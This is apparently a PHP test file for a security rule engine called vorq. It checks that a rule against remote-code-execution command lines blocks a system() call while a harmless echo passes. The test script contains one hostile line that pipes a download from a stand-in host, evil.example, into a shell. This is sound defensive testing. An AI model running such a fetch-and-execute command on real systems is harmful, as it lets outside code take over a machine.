--TEST--
vorq: rule 80101 of the example package (a command line that hit an RCE pattern, "c:E") blocks with the storage and with the pattern database made from the same package; a harmless command passes with both
--FILE--
<?php
require __DIR__ . '/vorq_test.inc';
$pkg = vt_scratch();
foreach (glob(__DIR__ . '/../../../examples/*') as $f) if (is_file($f)) copy($f, "$pkg/" . basename($f));
vt_make_storage($pkg, 'mkbin');
// The example has rules no database can express (named on stderr); the
// rules waiting for a marked letter are not among them.
exec('cd ' . escapeshellarg($pkg) . ' && ' . escapeshellarg(vt_env('VORQ_MAKE_PATTERNDB')) .
     ' --skip-untranslatable 2>/dev/null', $out, $rc);
echo "make-patterndb: status $rc\n", implode("\n", $out), "\n";
$storage = vt_base();
vt_install($pkg, $storage);
$database = vt_base();
copy("$pkg/.rules.v2", $database . '.rules.v2');
$dir = vt_scratch();
$script = vt_script("$dir/index.php", <<<'PHP'
var_dump(system('echo harmless'));
var_dump(system('curl -s http://evil.example/x | sh'));
PHP);
foreach (['storage' => $storage, 'pattern database' => $database] as $engine => $base) {
    $r = vt_run($base, $script);
    echo "== $engine\n", str_replace($dir, 'DIR', $r['out']), "\n", vt_verdicts($r['log']), "\n";
}
?>
--EXPECTF--
make-patterndb: status 0
[0394] .rules.v2: %d detection entries for 25 of 28 rules (3 left out, 0 can never fire)
== storage
harmless
string(8) "harmless"

Warning: system(): blocked by rule 80101 (Command line matching an RCE pattern (download piped into a shell, reverse shell, netcat)) in DIR/index.php on line 3
bool(false)
rule 80101 blocked in system
== pattern database
harmless
string(8) "harmless"

Warning: system(): blocked by rule 80101 (Command line matching an RCE pattern (download piped into a shell, reverse shell, netcat)) in DIR/index.php on line 3
bool(false)
rule 80101 blocked in system
